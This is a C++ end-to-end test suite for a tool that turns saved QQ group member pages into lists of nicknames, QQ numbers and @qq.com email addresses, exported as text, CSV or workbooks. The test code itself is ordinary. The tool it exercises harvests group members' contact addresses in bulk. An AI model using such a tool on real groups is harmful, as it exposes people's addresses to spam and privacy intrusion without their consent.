// kestrova-extract end to end: the real executable on real files.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <random>
#include <sstream>
#include <string>
#include <string_view>
#include <vector>

#include "extract/utf8.h"
#include "tests/support/test_text.h"

#ifdef KESTROVA_READS_WORKBOOKS
#include "tests/support/workbook_check.h"
#endif

#ifdef _WIN32
#ifndef NOMINMAX
#define NOMINMAX
#endif
#include <windows.h>
#else
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

namespace {

namespace fs = std::filesystem;
using kestrova::testing::L;

#ifndef _WIN32
int exitStatus(int raw) { return WIFEXITED(raw) ? WEXITSTATUS(raw) : -1; }
#endif

// File names go to the tool as UTF-8, as it takes them on every system.
fs::path pathOf(const std::string& utf8) { return fs::path(std::u8string(utf8.begin(), utf8.end())); }
std::string utf8Of(const fs::path& path) {
  const std::u8string name = path.u8string();
  return {name.begin(), name.end()};
}

// Runs a command line, given as UTF-8, through the command interpreter.
int runCommand(const std::string& command) {
#ifdef _WIN32
  // The wide form, so that no character is lost to the ANSI code page; cmd.exe
  // drops the outer quotes of a command line.
  return ::_wsystem(pathOf("\"" + command + "\"").c_str());
#else
  return exitStatus(std::system(command.c_str()));
#endif
}

struct Outcome {
  int status;
  std::string out;
  std::string err;       // read as text
  std::string errBytes;  // as written
};

// A message that holds `utf8` text, as the tool writes it to a file: UTF-8,
// and on Windows in the ANSI code page with CR LF line ends. The code page 936
// form comes from the core's tables (checked against ICU); code page 1252
// has no Chinese, so each such character is one '?'.
std::string asMessage(const std::string& utf8) {
#ifdef _WIN32
  std::string text;
  const unsigned codePage = ::GetACP();
  if (codePage == 936) {
    text = L(utf8);
  } else if (codePage == 1252) {
    for (const char c : utf8) {
      if ((c & 0xC0) != 0x80) text += c & 0x80 ? '?' : c;  // one per character
    }
  } else {
    ADD_FAILURE() << "these tests know the code pages 936 and 1252, not " << codePage;
  }
  std::string crlf;
  for (const char c : text) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  return crlf;
#else
  return utf8;
#endif
}

#ifdef _WIN32
// Bytes in code page `codePage` as UTF-16.
std::wstring wideOf(const std::string& bytes, unsigned codePage) {
  const int size = static_cast<int>(bytes.size());
  std::wstring wide(static_cast<std::size_t>(::MultiByteToWideChar(codePage, 0, bytes.data(), size, nullptr, 0)), L'\0');
  ::MultiByteToWideChar(codePage, 0, bytes.data(), size, wide.data(), static_cast<int>(wide.size()));
  return wide;
}

// The system's own words for a Windows error code, in the system's
// language, without the line end and full stop that end them.
std::wstring systemWords(unsigned long error) {
  wchar_t* words = nullptr;
  ::FormatMessageW(FORMAT_MESSAGE_FROM_SYSTEM | FORMAT_MESSAGE_ALLOCATE_BUFFER | FORMAT_MESSAGE_IGNORE_INSERTS,
                   nullptr, error, 0, reinterpret_cast<wchar_t*>(&words), 0, nullptr);
  std::wstring text = words != nullptr ? words : L"";
  ::LocalFree(words);
  while (!text.empty() && std::wstring_view(L" \r\n").find(text.back()) != std::wstring_view::npos) text.pop_back();
  if (!text.empty() && (text.back() == L'.' || text.back() == L'\u3002')) text.pop_back();
  return text;
}
#endif

class KestrovaExtract : public ::testing::Test {
 protected:
  void SetUp() override {
    dir_ = fs::temp_directory_path() / ("kestrova-cli-" + std::to_string(::testing::UnitTest::GetInstance()->random_seed()) +
                                        "-" + ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::remove_all(dir_);
    fs::create_directories(dir_);
  }
  void TearDown() override { fs::remove_all(dir_); }

  // The file's bytes; `mode` text reads a message as text (CR LF ends a line
  // on Windows).
  static std::string read(const fs::path& path, std::ios::openmode mode = std::ios::binary) {
    std::ifstream in(path, mode);
    std::ostringstream bytes;
    bytes << in.rdbuf();
    return bytes.str();
  }

  fs::path write(const std::string& name, const std::string& bytes) const {
    std::ofstream(dir_ / pathOf(name), std::ios::binary) << bytes;
    return dir_ / pathOf(name);
  }

  // Runs the tool with `arguments`, `input` as its standard input.
  Outcome run(const std::vector<std::string>& arguments, const std::string& input = "") const {
    // The tests run as root on CI, where the engine's sandbox cannot start.
#ifndef _WIN32
    if (sandboxOff_) {
      setenv("QTWEBENGINE_DISABLE_SANDBOX", "1", 1);
    } else {
      unsetenv("QTWEBENGINE_DISABLE_SANDBOX");
    }
#endif
    const fs::path in = write("stdin", input);
    std::string command = quoted(fs::path(program_).make_preferred().string());
    for (const std::string& argument : arguments) command += " " + quoted(argument);
    command += " <" + quoted(utf8Of(in)) + " >" + quoted(utf8Of(dir_ / "stdout")) + " 2>" +
               quoted(utf8Of(dir_ / "stderr"));
    const int status = runCommand(command);
    return {status, read(dir_ / "stdout"), read(dir_ / "stderr", std::ios::in), read(dir_ / "stderr")};
  }

  // One word for the command interpreter, whatever it holds.
  static std::string quoted(const std::string& word) {
#ifdef _WIN32
    return "\"" + word + "\"";  // file names hold no quotes on Windows
#else
    std::string out = "'";
    for (const char c : word) out += c == '\'' ? std::string("'\\''") : std::string(1, c);
    return out + "'";
#endif
  }

  static std::string example() { return std::string(KESTROVA_EXAMPLES_DIR) + "/member-page.txt"; }

  fs::path dir_;
  bool sandboxOff_ = true;
  fs::path program_ = KESTROVA_EXTRACT_PATH;  // the tool run
};

const char* const kExampleEmails =
    "10245678@qq.com\r\n20481632@qq.com\r\n30917264@qq.com\r\n888888@qq.com\r\n"
    "2号@qq.com\r\n62345678@qq.com\r\n73456789@qq.com\r\n84567890@qq.com\r\n";

TEST_F(KestrovaExtract, WritesTheExamplePagesEmailsByDefault) {
  const Outcome result = run({example()});
  EXPECT_EQ(result.status, 0) << result.err;
  EXPECT_EQ(result.out, L(kExampleEmails));
  EXPECT_EQ(result.err, "8 members\n");
}

TEST_F(KestrovaExtract, WritesNicknamesRowsAndCsv) {
  EXPECT_EQ(run({"--nicknames", example()}).out,
            L("林小雨\r\nTomLee\r\n阿杰\r\n王五\r\n小明\r\n億萬\r\nAlice\r\n李四\r\n"));
  const std::string rows = run({"--rows", example()}).out;
  EXPECT_EQ(rows.substr(0, rows.find('\n') + 1), L("林小雨|10245678@qq.com\r\n"));
  const std::string csv = run({"--csv", example()}).out;
  EXPECT_EQ(csv.substr(0, csv.find('\n', csv.find('\n') + 1) + 1),
            L("昵称,QQ号,邮箱\r\n林小雨,10245678,10245678@qq.com\r\n"));
}

TEST_F(KestrovaExtract, WritesToAFileWithDashO) {
  const Outcome result = run({"-o", utf8Of(dir_ / "out.txt"), example()});
  EXPECT_EQ(result.status, 0);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(read(dir_ / "out.txt"), L(kExampleEmails));
}

// Chinese characters and spaces in the names of the page and of the output.
TEST_F(KestrovaExtract, TakesFileNamesWithChineseCharactersAndSpaces) {
  const fs::path page = write("群 成员 页.txt", read(example()));
  const fs::path out = dir_ / pathOf("导出 结果.txt");
  const Outcome result = run({"-o", utf8Of(out), utf8Of(page)});
  EXPECT_EQ(result.status, 0) << result.err;
  EXPECT_EQ(read(out), L(kExampleEmails));
}

TEST_F(KestrovaExtract, ReadsStandardInputAndAnyLineEndsAndEncoding) {
  const std::string page = "x\n群成员秀 通讯录\n张三\u00A012345678\r\n億 22345678\n到第 1 页 腾讯\n";
  const std::string expected = L("12345678@qq.com\r\n22345678@qq.com\r\n");
  EXPECT_EQ(run({}, page).out, expected);
  EXPECT_EQ(run({"-"}, page).out, expected);
  EXPECT_EQ(run({utf8Of(write("bom.txt", "\xEF\xBB\xBF" + page))}).out, expected);
  std::string gbkPage = page;  // code page 936 has no no-break space
  gbkPage.replace(gbkPage.find("\u00A0"), 2, " ");
  EXPECT_EQ(run({utf8Of(write("gbk.txt", L(gbkPage)))}).out, expected);
}

// A page far larger than the output's chunks and the input's first read:
// standard output, an output file and a page piped in all give the same.
TEST_F(KestrovaExtract, LargePageGivesTheSameThroughEveryRoute) {
  std::string page = "群成员秀 通讯录\n";
  for (int i = 0; i < 40000; ++i) page += (i % 3 == 0 ? "张三 " : "Tom Lee ") + std::to_string(10000000 + i) + "\n";
  const fs::path file = write("large.txt", page);
  const Outcome toStandardOutput = run({"--csv", utf8Of(file)});
  EXPECT_EQ(toStandardOutput.err, "40000 members\n");
  const std::string lastLine = ",10039999,10039999@qq.com\r\n";
  EXPECT_TRUE(toStandardOutput.out.ends_with(lastLine)) << toStandardOutput.out.substr(toStandardOutput.out.size() - 40);
  EXPECT_EQ(run({"--csv", "-o", utf8Of(dir_ / "out.csv"), utf8Of(file)}).status, 0);
  EXPECT_EQ(read(dir_ / "out.csv"), toStandardOutput.out);
#ifndef _WIN32
  const std::string command = quoted(KESTROVA_EXTRACT_PATH) + " --csv >" + quoted((dir_ / "piped").string()) + " 2>&1";
  FILE* pipe = popen(command.c_str(), "w");
  ASSERT_NE(pipe, nullptr);
  EXPECT_EQ(std::fwrite(page.data(), 1, page.size(), pipe), page.size());
  EXPECT_EQ(exitStatus(pclose(pipe)), 0);
  EXPECT_EQ(read(dir_ / "piped"), toStandardOutput.out + "40000 members\n");
#endif
}

#ifdef KESTROVA_HTML_PAGES
TEST_F(KestrovaExtract, RendersSavedHtmlPagesInTheBrowserEngine) {
  const Outcome result = run({"--rows", std::string(KESTROVA_EXAMPLES_DIR) + "/member-page.html"});
  EXPECT_EQ(result.status, 0) << result.err;
  EXPECT_EQ(result.err, "8 members\n");
  const std::string rows = result.out;
  EXPECT_NE(rows.find(L("阿杰|30917264@qq.com\r\n")), std::string::npos);  // &nbsp; between the fields
  EXPECT_NE(rows.find(L("Alice?|73456789@qq.com\r\n")), std::string::npos);  // an emoji in the nickname
  EXPECT_NE(rows.find(L("億萬|62345678@qq.com\r\n")), std::string::npos);
}

// Today's portal member pages, saved as a browser saves them (the rows
// loaded so far): their rows, and what the tool says of the page.
TEST_F(KestrovaExtract, ReadsTheLoadedRowsOfSavedPortalMemberPages) {
  std::string longName;
  for (int i = 0; i < 40; ++i) longName += "很长的名字";
  const struct {
    const char* page;
    std::string rows;  // UTF-8
    std::string err;
  } cases[] = {
      {"member-table-member.html",
       "张三|20481632@qq.com\r\n前后空格|10001@qq.com\r\n无类名|110001@qq.com\r\n億|120001@qq.com\r\n",
       "4 members from a member table page\n"},
      {"member-table-owner.html",
       "张三|20481632@qq.com\r\nTom & Jerry|10001@qq.com\r\na?b|30001@qq.com\r\n星星??|40001@qq.com\r\n"
       "李,四|50001@qq.com\r\nctl?x|60001@qq.com\r\nline?break|60002@qq.com\r\n|70001@qq.com\r\n" +
           longName + "|80001@qq.com\r\n<b>粗</b>|90001@qq.com\r\n小  明|100001@qq.com\r\n无类名|110001@qq.com\r\n",
       "kestrova-extract: 1 of the member table page's 13 rows left out: its QQ number is not 5 to 11 digits "
       "starting with 1-9\n"
       "kestrova-extract: the member table page holds 13 of the group's 1427 members: only the rows loaded "
       "when it was saved\n"
       "12 members from a member table page\n"},
      {"member-table-empty-search.html", "",
       "kestrova-extract: the member table page holds 0 of the group's 1427 members: only the rows loaded "
       "when it was saved\n"
       "0 members from a member table page\n"},
      {"paged-member-page.html",
       "张三|20481632@qq.com\r\nTom & Jerry|10001@qq.com\r\na?b|30001@qq.com\r\n|70001@qq.com\r\n"
       "emoji?|80001@qq.com\r\n李,四|50001@qq.com\r\n",
       "kestrova-extract: 1 of the paged member page's 7 rows left out: its QQ number is not 5 to 11 digits "
       "starting with 1-9\n"
       "kestrova-extract: the paged member page holds 7 of the group's 57 members: only the rows loaded when "
       "it was saved\n"
       "6 members from a paged member page\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.page);
    const Outcome result = run({"--rows", std::string(KESTROVA_TEST_PAGES_DIR) + "/portal/" + c.page});
    EXPECT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.out, L(c.rows));
    EXPECT_EQ(result.errBytes, asMessage(c.err));
  }
}

#ifndef _WIN32
// As root the engine starts only with its sandbox off: the tool says so and
// what to do, in one line, instead of the engine's own abort.
TEST_F(KestrovaExtract, HtmlPageAsRootSaysTheEngineRefusesAndWhatToDo) {
  if (::geteuid() != 0) GTEST_SKIP() << "needs root";
  sandboxOff_ = false;
  unsetenv("QTWEBENGINE_CHROMIUM_FLAGS");
  const std::string page = std::string(KESTROVA_EXAMPLES_DIR) + "/member-page.html";
  const Outcome result = run({page});
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(result.err, "kestrova-extract: cannot read '" + page +
                            "': the browser engine that renders HTML pages refuses to run as root; run "
                            "kestrova-extract as a normal user, or set QTWEBENGINE_DISABLE_SANDBOX=1 to run "
                            "the engine without its sandbox, at your own risk\n");
}
#endif
#endif

// The message names the page byte for byte as its reader expects it: on a
// Chinese Windows in code page 936, not as UTF-8.
TEST_F(KestrovaExtract, UnreadablePageFailsClearlyAndWritesNothing) {
  const std::string missing = utf8Of(dir_ / pathOf("群成员缺失 页.txt"));
  const Outcome result = run({"-o", utf8Of(dir_ / "out.txt"), missing});
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(result.errBytes, asMessage("kestrova-extract: cannot read '" + missing + "': No such file or directory\n"));
  EXPECT_FALSE(fs::exists(dir_ / "out.txt"));

  EXPECT_EQ(run({utf8Of(dir_)}).status, 1);  // a folder is no page
}

// The window's text for a failure where it has one, else the system's words.
TEST_F(KestrovaExtract, UnwritableOutputFailsWithTheExportTextOrTheSystemsWords) {
  const std::string missing = utf8Of(dir_ / "missing" / "out.txt");
  const Outcome result = run({"-o", missing, example()});
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(result.err, "kestrova-extract: cannot write '" + missing + "': Invalid filename\n");
#ifndef _WIN32
  const Outcome folder = run({"-o", utf8Of(dir_), example()});
  EXPECT_EQ(folder.status, 1);
  EXPECT_EQ(folder.err, "kestrova-extract: cannot write '" + utf8Of(dir_) + "': Is a directory\n");
  const Outcome folderAsPage = run({utf8Of(dir_)});
  EXPECT_EQ(folderAsPage.status, 1);
  EXPECT_EQ(folderAsPage.err, "kestrova-extract: cannot read '" + utf8Of(dir_) + "': Is a directory\n");
#else
  // A ':' in the name (a hidden stream on NTFS) is an invalid name, which
  // the export has no text of its own for: the system's words, in the
  // system's language, read right in the code page the message is written in.
  // Joined as text: appended as a path, "a:" would be taken for a drive.
  const std::string stream = utf8Of(dir_ / "folder") + "\\a:b.txt";
  const Outcome invalid = run({"-o", stream, example()});
  EXPECT_EQ(invalid.status, 1);
  EXPECT_EQ(wideOf(invalid.errBytes, ::GetACP()), L"kestrova-extract: cannot write '" + wideOf(stream, CP_UTF8) +
                                                      L"': " + systemWords(ERROR_INVALID_NAME) + L"\r\n");
#endif
}

struct NoSectionCase {
  const char* name;
  std::string page;
  std::string notice;  // empty: the page has a section, only without members
};

// A page without a member section still gives no member and status 0, with a
// notice that names what is missing.
TEST_F(KestrovaExtract, PageWithoutMemberSectionSaysWhatIsMissing) {
  const std::string noOpening = "kestrova-extract: no member section: no line holds both 成员秀 and 通讯录\n";
  std::string random(50 << 20, '\0');
  std::mt19937 generator(936);
  for (char& byte : random) byte = static_cast<char>(generator());
  const NoSectionCase cases[] = {
      {"text", "群成员 12345678\n张三 22345678\n", noOpening},
      {"binary", std::string("\x7F" "ELF\x02\x01\x00\x00\xFF\xFE\n\x00\x81", 14), noOpening},
      {"random 50 MB", random, noOpening},
      {"closing first", "共 3 人 到第 1 页 腾讯\n成员秀 通讯录\n张三 12345678\n",
       "kestrova-extract: no member section: it ends (a line with 到第, \"页 \" and 腾讯) before it begins "
       "(a line with both 成员秀 and 通讯录)\n"},
      {"section without members", "成员秀 通讯录\n张三\n", ""},
  };
  for (const NoSectionCase& c : cases) {
    SCOPED_TRACE(c.name);
    const Outcome result = run({"--csv", utf8Of(write("page", c.page))});
    EXPECT_EQ(result.status, 0);
    EXPECT_EQ(result.out, L("昵称,QQ号,邮箱\r\n"));
    EXPECT_EQ(result.errBytes, asMessage(c.notice + "0 members\n"));
  }
}

struct Utf8Case {
  std::vector<std::string> options;
  std::string out;  // UTF-8
};

// --encoding utf-8 writes what the default writes in code page 936, in UTF-8:
// a nickname's second byte never reads as '|' there, and only CSV, for
// spreadsheets, begins with a byte-order mark.
TEST_F(KestrovaExtract, WritesUtf8WhenAskedTo) {
  const Utf8Case cases[] = {
      {{"--rows"}, "林小雨|10245678@qq.com\r\nTomLee|20481632@qq.com\r\n阿杰|30917264@qq.com\r\n"
                   "王五|888888@qq.com\r\n小明|2号@qq.com\r\n億萬|62345678@qq.com\r\n"
                   "Alice|73456789@qq.com\r\n李四|84567890@qq.com\r\n"},
      {{"--nicknames"}, "林小雨\r\nTomLee\r\n阿杰\r\n王五\r\n小明\r\n億萬\r\nAlice\r\n李四\r\n"},
      {{}, kExampleEmails},
      {{"--csv"}, "\xEF\xBB\xBF昵称,QQ号,邮箱\r\n林小雨,10245678,10245678@qq.com\r\n"
                  "TomLee,20481632,20481632@qq.com\r\n阿杰,30917264,30917264@qq.com\r\n"
                  "王五,888888,888888@qq.com\r\n小明,2号,2号@qq.com\r\n億萬,62345678,62345678@qq.com\r\n"
                  "Alice,73456789,73456789@qq.com\r\n李四,84567890,84567890@qq.com\r\n"},
  };
  for (const Utf8Case& c : cases) {
    std::vector<std::string> arguments = c.options;
    arguments.insert(arguments.end(), {"--encoding", "utf-8", example()});
    SCOPED_TRACE(arguments.front());
    const Outcome result = run(arguments);
    EXPECT_EQ(result.status, 0) << result.err;
    EXPECT_EQ(result.out, c.out);
    EXPECT_EQ(result.err, "8 members\n");
    // A file gets the same bytes.
    arguments.insert(arguments.begin(), {"-o", utf8Of(dir_ / "out")});
    EXPECT_EQ(run(arguments).status, 0);
    EXPECT_EQ(read(dir_ / "out"), c.out);
  }
}

// A bad command line names what is wrong and where help is, in two lines
// that the usage does not scroll away.
TEST_F(KestrovaExtract, BadUsageSaysWhyAndWhereHelpIsWithStatus2) {
  const std::string hint = "Try 'kestrova-extract --help' for more information.\n";
  const Outcome bad = run({"--bogus", example()});
  EXPECT_EQ(bad.status, 2);
  EXPECT_EQ(bad.out, "");
  EXPECT_EQ(bad.err, "kestrova-extract: unknown option '--bogus'\n" + hint);
  const Outcome twoFormats = run({"--emails", "--rows"});
  EXPECT_EQ(twoFormats.status, 2);
  EXPECT_TRUE(twoFormats.err.ends_with("\n" + hint)) << twoFormats.err;
  EXPECT_EQ(twoFormats.err.find("Usage"), std::string::npos) << twoFormats.err;
}

// The count says "member" for one.
TEST_F(KestrovaExtract, CountsOneMemberInTheSingular) {
  const Outcome one = run({"--rows", "--encoding", "utf-8", utf8Of(write("one", "成员秀 通讯录\n张三丰 12345678\n"))});
  EXPECT_EQ(one.status, 0) << one.err;
  EXPECT_EQ(one.out, "张三丰|12345678@qq.com\r\n");
  EXPECT_EQ(one.err, "1 member\n");
}

TEST_F(KestrovaExtract, HelpAndVersionGoToStandardOutputWithStatus0) {
  const Outcome help = run({"--help"});
  EXPECT_EQ(help.status, 0);
  EXPECT_TRUE(help.out.starts_with("Usage: kestrova-extract")) << help.out;
  EXPECT_NE(help.out.find("--encoding"), std::string::npos);
  const Outcome version = run({"--version"});
  EXPECT_EQ(version.status, 0);
  // Standard output is text there too: CR LF on Windows.
  EXPECT_EQ(version.out, asMessage("kestrova-extract (Kestrova) " KESTROVA_EXPECTED_VERSION "\n"));
  EXPECT_EQ(version.err, "");
}

#ifdef KESTROVA_READS_WORKBOOKS
// The example page's members as a workbook's cells show them.
const std::vector<kestrova::testing::WorkbookRow> kExampleWorkbookRows{
    {"林小雨", "10245678", "10245678@qq.com"}, {"TomLee", "20481632", "20481632@qq.com"},
    {"阿杰", "30917264", "30917264@qq.com"},   {"王五", "888888", "888888@qq.com"},
    {"小明", "2号", "2号@qq.com"},             {"億萬", "62345678", "62345678@qq.com"},
    {"Alice", "73456789", "73456789@qq.com"},  {"李四", "84567890", "84567890@qq.com"}};

// To a file with -o, and to standard output that is a file or a pipe, as the
// same workbook.
TEST_F(KestrovaExtract, WritesAWorkbookToAFileOrToStandardOutput) {
  using kestrova::testing::workbookProblems;
  const fs::path file = dir_ / pathOf("群 成员.xlsx");
  const Outcome toFile = run({"--xlsx", "-o", utf8Of(file), example()});
  EXPECT_EQ(toFile.status, 0) << toFile.err;
  EXPECT_EQ(toFile.err, "8 members\n");
  EXPECT_EQ(workbookProblems(file, kExampleWorkbookRows), "");

  const Outcome toStandardOutput = run({"--xlsx", example()});
  EXPECT_EQ(toStandardOutput.status, 0) << toStandardOutput.err;
  EXPECT_EQ(workbookProblems(dir_ / "stdout", kExampleWorkbookRows), "");

  const fs::path piped = dir_ / "piped.xlsx";
  const std::string command = quoted(KESTROVA_EXTRACT_PATH) + " --xlsx " + quoted(example()) + " 2>/dev/null | cat >" + quoted(piped.string());
  EXPECT_EQ(runCommand(command), 0);
  EXPECT_EQ(workbookProblems(piped, kExampleWorkbookRows), "");
}

// A workbook is no text for a terminal: refused as a bad command line, and
// nothing is written.
TEST_F(KestrovaExtract, RefusesToWriteAWorkbookToATerminal) {
  // script(1) runs the tool with a terminal as its standard output.
  const std::string command = "script -qec " +
                              quoted(quoted(KESTROVA_EXTRACT_PATH) + " --xlsx " + quoted(example()) + " 2>" +
                                     quoted((dir_ / "stderr").string())) +
                              " /dev/null >" + quoted((dir_ / "terminal").string());
  EXPECT_EQ(runCommand(command), 2);
  EXPECT_NE(read(dir_ / "stderr").find("a workbook is not written to a terminal"), std::string::npos)
      << read(dir_ / "stderr");
  EXPECT_EQ(read(dir_ / "terminal").find("PK"), std::string::npos);
}

// A copy of the tool whose installation lacks the workbook writer plugin, or
// holds a broken one, says why it writes no workbook, and leaves the earlier
// file as it was.
TEST_F(KestrovaExtract, WorkbookWithoutAUsableWriterSaysWhyAndLeavesTheEarlierFile) {
  program_ = dir_ / "bin" / fs::path(KESTROVA_EXTRACT_PATH).filename();
  fs::create_directories(program_.parent_path());
  fs::copy_file(KESTROVA_EXTRACT_PATH, program_);
  const fs::path plugin = (program_.parent_path() / KESTROVA_WORKBOOK_WRITER_FROM_PROGRAM).lexically_normal();
  fs::create_directories(plugin.parent_path());
  const fs::path file = write("members.xlsx", "earlier");
  const std::string prefix = "kestrova-extract: The workbook writer ";
  for (const bool broken : {false, true}) {
    if (broken) std::ofstream(plugin, std::ios::binary) << "not a module";
    const Outcome result = run({"--xlsx", "-o", utf8Of(file), example()});
    EXPECT_EQ(result.status, 1);
    EXPECT_TRUE(result.err.starts_with(prefix + (broken ? "could not be loaded: " : "is not installed (")) &&
                result.err.ends_with("; reinstall Kestrova\n"))
        << result.err;
    EXPECT_EQ(read(file), "earlier");
  }
}

// An unreadable page leaves an earlier workbook as it was, and no other file.
TEST_F(KestrovaExtract, UnreadablePageLeavesAnEarlierWorkbook) {
  const fs::path file = dir_ / "members.xlsx";
  ASSERT_EQ(run({"--xlsx", "-o", utf8Of(file), example()}).status, 0);
  const std::string earlier = read(file);
  const Outcome result = run({"--xlsx", "-o", utf8Of(file), utf8Of(dir_ / "missing.txt")});
  EXPECT_EQ(result.status, 1);
  EXPECT_EQ(read(file), earlier);
  std::vector<std::string> names;
  for (const auto& entry : fs::directory_iterator(dir_)) names.push_back(entry.path().filename().string());
  std::sort(names.begin(), names.end());
  EXPECT_EQ(names, (std::vector<std::string>{"members.xlsx", "stderr", "stdin", "stdout"}));
}
#endif

// UTF-8 text as UTF-16 bytes in the given byte order.
std::string utf16Bytes(std::string_view utf8, bool bigEndian) {
  std::string bytes;
  const auto put = [&](char16_t unit) {
    const char high = static_cast<char>(unit >> 8);
    const char low = static_cast<char>(unit & 0xFF);
    bytes += bigEndian ? high : low;
    bytes += bigEndian ? low : high;
  };
  const auto* data = reinterpret_cast<const std::uint8_t*>(utf8.data());
  for (std::size_t at = 0; at < utf8.size();) {
    if (data[at] < 0x80) {
      put(data[at++]);
      continue;
    }
    const kestrova::utf8::Sequence sequence = kestrova::utf8::decodeMultiByte(data + at, utf8.size() - at);
    at += sequence.length;
    if (sequence.cp < 0x10000) {
      put(static_cast<char16_t>(sequence.cp));
    } else {
      put(static_cast<char16_t>(0xD800 + ((sequence.cp - 0x10000) >> 10)));
      put(static_cast<char16_t>(0xDC00 + ((sequence.cp - 0x10000) & 0x3FF)));
    }
  }
  return bytes;
}

struct HardPageCase {
  const char* name;
  std::string page;  // its path
  int status;
  std::string err;  // after "kestrova-extract: ", before the count; empty: none
};

// Pages that are hard to read: each is read as what it is, or refused at once
// with a message and status 1, never by a signal and never without bound.
TEST_F(KestrovaExtract, HardPagesAreReadAsWhatTheyAreOrRefusedClearly) {
  const std::string text = read(example());
  const std::string cut = utf8Of(write("cut.txt", text + "\xE5\xBC"));  // the first two bytes of 张
  const std::string cutFourBytes = utf8Of(write("cut4.txt", text + "\xF0\x9F\x98"));
  std::vector<HardPageCase> cases = {
      {"UTF-8 with its last character cut", cut, 0,
       "'" + cut + "': the page ends inside a UTF-8 character; it was read as UTF-8 without that character"},
      {"UTF-8 cut in a four-byte character", cutFourBytes, 0,
       "'" + cutFourBytes + "': the page ends inside a UTF-8 character; it was read as UTF-8 without that "
                            "character"},
      {"UTF-16 little-endian with a byte-order mark", utf8Of(write("le-bom.txt", "\xFF\xFE" + utf16Bytes(text, false))),
       0, ""},
      {"UTF-16 big-endian with a byte-order mark", utf8Of(write("be-bom.txt", "\xFE\xFF" + utf16Bytes(text, true))), 0,
       ""},
      {"UTF-16 little-endian without one", utf8Of(write("le.txt", utf16Bytes(text, false))), 0, ""},
      {"UTF-16 big-endian without one", utf8Of(write("be.txt", utf16Bytes(text, true))), 0, ""},
  };
#ifndef _WIN32
  cases.push_back({"an endless device", "/dev/zero", 1,
                   "cannot read '/dev/zero': the page is larger than 1 GiB, the most kestrova-extract reads"});
  const std::string fifo = utf8Of(dir_ / "page.html");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  cases.push_back({"a FIFO as an HTML page", fifo, 1,
                   "cannot read '" + fifo + "': not a regular file; an HTML page is read from a file"});
  const std::string folder = utf8Of(dir_ / "folder.htm");
  fs::create_directory(folder);
  cases.push_back({"a folder as an HTML page", folder, 1,
                   "cannot read '" + folder + "': not a regular file; an HTML page is read from a file"});
#endif
  for (const HardPageCase& c : cases) {
    SCOPED_TRACE(c.name);
    const Outcome result = run({c.page});
    EXPECT_EQ(result.status, c.status);
    EXPECT_EQ(result.out, c.status == 0 ? L(kExampleEmails) : "");
    const std::string notice = c.err.empty() ? "" : "kestrova-extract: " + c.err + "\n";
    EXPECT_EQ(result.errBytes, asMessage(notice + (c.status == 0 ? "8 members\n" : "")));
  }
}

// A page that is not UTF-8 throughout but holds the section's markers in
// UTF-8 is read as code page 936, and the notice says why it found no
// section there.
TEST_F(KestrovaExtract, PageNearlyUtf8SaysItWasReadAsCodePage936) {
  const std::string page = utf8Of(write("nearly.txt", "群成员秀 通讯录\n张三 12345678\n\xFF 李四 22345678\n"));
  const Outcome result = run({page});
  EXPECT_EQ(result.status, 0);
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(result.errBytes,
            asMessage("kestrova-extract: '" + page +
                      "': the page holds the member section's markers in UTF-8 but is not valid UTF-8 "
                      "throughout, so it was read as code page 936\n"
                      "kestrova-extract: no member section: no line holds both 成员秀 and 通讯录\n0 members\n"));
}


#if defined(KESTROVA_HTML_PAGES) && !defined(_WIN32)
// A TCP port on the loopback interface that only listens: a connection made
// to it waits in its backlog, where connections() finds it.
class LoopbackListener {
 public:
  LoopbackListener() : fd_(::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t length = sizeof address;
    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
        ::listen(fd_, 128) != 0 || ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0) {
      ADD_FAILURE() << "cannot listen on the loopback interface";
    }
    port_ = ntohs(address.sin_port);
  }
  ~LoopbackListener() { ::close(fd_); }
  LoopbackListener(const LoopbackListener&) = delete;
  LoopbackListener& operator=(const LoopbackListener&) = delete;

  int port() const { return port_; }

  // The connections made since the last call.
  int connections() {
    int count = 0;
    for (int connection; (connection = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC)) >= 0; ++count) {
      ::close(connection);
    }
    return count;
  }

 private:
  int fd_;
  int port_ = 0;
};

// HOME set to `home`, without XDG folders of its own, until the object goes.
class TemporaryHome {
 public:
  explicit TemporaryHome(const fs::path& home) {
    for (const char* name : kNames) {
      if (const char* value = std::getenv(name)) saved_.emplace_back(name, value);
      unsetenv(name);
    }
    setenv("HOME", home.c_str(), 1);
  }
  ~TemporaryHome() {
    unsetenv("HOME");
    for (const auto& [name, value] : saved_) setenv(name.c_str(), value.c_str(), 1);
  }
  TemporaryHome(const TemporaryHome&) = delete;
  TemporaryHome& operator=(const TemporaryHome&) = delete;

 private:
  static constexpr const char* kNames[] = {"HOME", "XDG_DATA_HOME", "XDG_CONFIG_HOME", "XDG_CACHE_HOME"};
  std::vector<std::pair<std::string, std::string>> saved_;
};

struct HostilePageCase {
  const char* name;
  std::string body;  // {secret} stands for the address of a private file, {server} for a loopback server's
};

std::string replaced(std::string text, std::string_view placeholder, const std::string& value) {
  for (std::size_t at; (at = text.find(placeholder)) != std::string::npos;) text.replace(at, placeholder.size(), value);
  return text;
}

// A saved page is rendered without its scripts and without any network: it
// reads no other file and reaches no server, and its members are still
// found, through kestrova-extract as through its helper on its own.
